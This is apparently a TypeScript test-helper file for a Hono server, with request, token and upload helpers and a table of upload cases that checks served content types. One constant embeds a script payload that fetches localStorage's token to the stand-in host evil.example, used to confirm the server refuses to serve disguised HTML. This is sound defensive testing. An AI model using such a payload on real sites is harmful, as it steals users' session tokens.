// Helpers of the server's tests.
import type { Hono } from 'hono'
import { createBackend, type Backend } from './app'
import { API_BASE, DEFAULT_COS_BUCKET, TOKEN_HEADER } from './env'

export const DEMO_PASSWORD = 'test-demo-pass'
/** Small, so that a test can go past it without a large body. */
export const TEST_UPLOAD_LIMIT_BYTES = 64 * 1024

export function testBackend(testMode = true): Backend {
  return createBackend({
    testMode,
    demoPassword: DEMO_PASSWORD,
    cosBucket: DEFAULT_COS_BUCKET,
    uploadLimitBytes: TEST_UPLOAD_LIMIT_BYTES,
  })
}

export interface CallOptions {
  method?: string
  token?: string
  headers?: Record<string, string>
  /** Sent as JSON. */
  json?: unknown
  /** Sent as it is. */
  body?: string
}

export interface Answer {
  status: number
  body: unknown
}

export interface Envelope<T = unknown> {
  code: number | string
  msg: string
  data?: T
}

export interface PageEnvelope<T = unknown> {
  code: number | string
  msg: string
  rows: T[]
  total: number
}

export async function call(app: Hono, path: string, options: CallOptions = {}): Promise<Answer> {
  const headers: Record<string, string> = { ...options.headers }
  if (options.token !== undefined) headers[TOKEN_HEADER] = options.token
  let body = options.body
  if (options.json !== undefined) {
    headers['Content-Type'] ??= 'application/json'
    body = JSON.stringify(options.json)
  }
  const res = await app.request(path, {
    method: options.method ?? (body === undefined ? 'GET' : 'POST'),
    headers,
    body,
  })
  const text = await res.text()
  let parsed: unknown = text
  try {
    parsed = text ? (JSON.parse(text) as unknown) : null
  } catch {
    // not JSON: kept as text
  }
  return { status: res.status, body: parsed }
}

/** Calls an operation under the API base and returns its envelope; every API answer is HTTP 200. */
export async function callApi<T = unknown>(app: Hono, operation: string, options: CallOptions = {}) {
  const answer = await call(app, API_BASE + operation, options)
  if (answer.status !== 200) throw new Error(`${operation} answered HTTP ${answer.status}`)
  return answer.body as Envelope<T>
}

const PNG = new Uint8Array([137, 80, 78, 71, 13, 10, 26, 10])

/** Uploads a small picture through the server upload as the token's user; answers its stored path. */
export async function uploadedPicture(app: Hono, token: string): Promise<string> {
  const form = new FormData()
  form.append('file', new File([PNG], 'picture.png', { type: 'image/png' }))
  const answer = await app.request(API_BASE + '/common/upload', {
    method: 'POST',
    headers: { [TOKEN_HEADER]: token },
    body: form,
  })
  const url = ((await answer.json()) as Envelope<{ url: string }>).data?.url
  if (!url) throw new Error('the upload failed')
  return url
}

export async function tokenFor(app: Hono, phone: string): Promise<string> {
  const answer = await call(app, '/__test__/token', { json: { phone } })
  const token = (answer.body as { token?: string }).token
  if (!token) throw new Error(`no token for ${phone}`)
  return token
}

/** Calls as seeded users by phone, each signed in at his first call; a reset ends their tokens. */
export function callers(app: Hono) {
  const tokens = new Map<string, Promise<string>>()
  const token = (phone: string) => {
    let pending = tokens.get(phone)
    if (!pending) tokens.set(phone, (pending = tokenFor(app, phone)))
    return pending
  }
  return {
    token,
    api: async <T = unknown>(phone: string, operation: string, json?: unknown) =>
      callApi<T>(app, operation, { token: await token(phone), json }),
    page: async <T = unknown>(phone: string, operation: string) =>
      (await callApi(app, operation, { token: await token(phone) })) as unknown as PageEnvelope<T>,
  }
}

export type Callers = ReturnType<typeof callers>

/** Stores a visa of the user in his first unit and project; its id. */
export async function storeVisa(as: Callers, phone: string, fields: Record<string, unknown> = {}) {
  const [unit] = (await as.api<{ id: number }[]>(phone, '/floder/listCompany?folderType=visa')).data ?? []
  const [project] =
    (await as.api<{ id: number }[]>(phone, `/floder/listItems?folderType=visa&parentId=${unit?.id}`)).data ??
    []
  const stored = await as.api<number>(phone, '/document/addFile', {
    docType: 'visa',
    parentFloderId: unit?.id,
    floderId: project?.id,
    ...fields,
  })
  return stored.data as number
}

const ascii = (text: string) => new TextEncoder().encode(text)
const PAGE = ascii('<script>fetch("//evil.example/?" + localStorage.getItem("token"))</script>')
const MP4 = new Uint8Array([0, 0, 0, 24, ...ascii('ftypisom'), 0, 0, 2, 0])
const PDF = ascii('%PDF-1.4\n%%EOF\n')

// The uploader's name and type against what is served: the type comes from the name's extension and the
// file's first bytes, never from the upload's own header.
export const SERVED_CASES: [
  what: string,
  name: string,
  type: string,
  body: Uint8Array,
  served: string | null,
][] = [
  ['a page named as a video, typed as a video and a page', 'clip.mp4', 'video/mp4,text/html', PAGE, null],
  ['a page typed as a video in capitals', 'clip.mp4', 'VIDEO/MP4', PAGE, null],
  ['a page typed as an HTML video', 'clip.mp4', 'video/x-html', PAGE, null],
  ['a script', 'app.js', 'text/javascript', ascii('window.ran = true'), null],
  ['a page', 'page.html', 'text/html', PAGE, null],
  ['a page named as a picture', 'photo.png', 'image/png', PAGE, null],
  ['a picture typed as a page', 'photo.png', 'text/html', PNG, 'image/png'],
  ['a picture with its extension in capitals', 'photo.PNG', 'image/png', PNG, 'image/png'],
  ['a video', 'clip.mp4', 'video/mp4', MP4, 'video/mp4'],
  ['a QuickTime video named by its type', 'clip.quicktime', 'video/quicktime', MP4, 'video/quicktime'],
  ['a PDF', 'plan.pdf', 'application/pdf', PDF, 'application/pdf'],
]
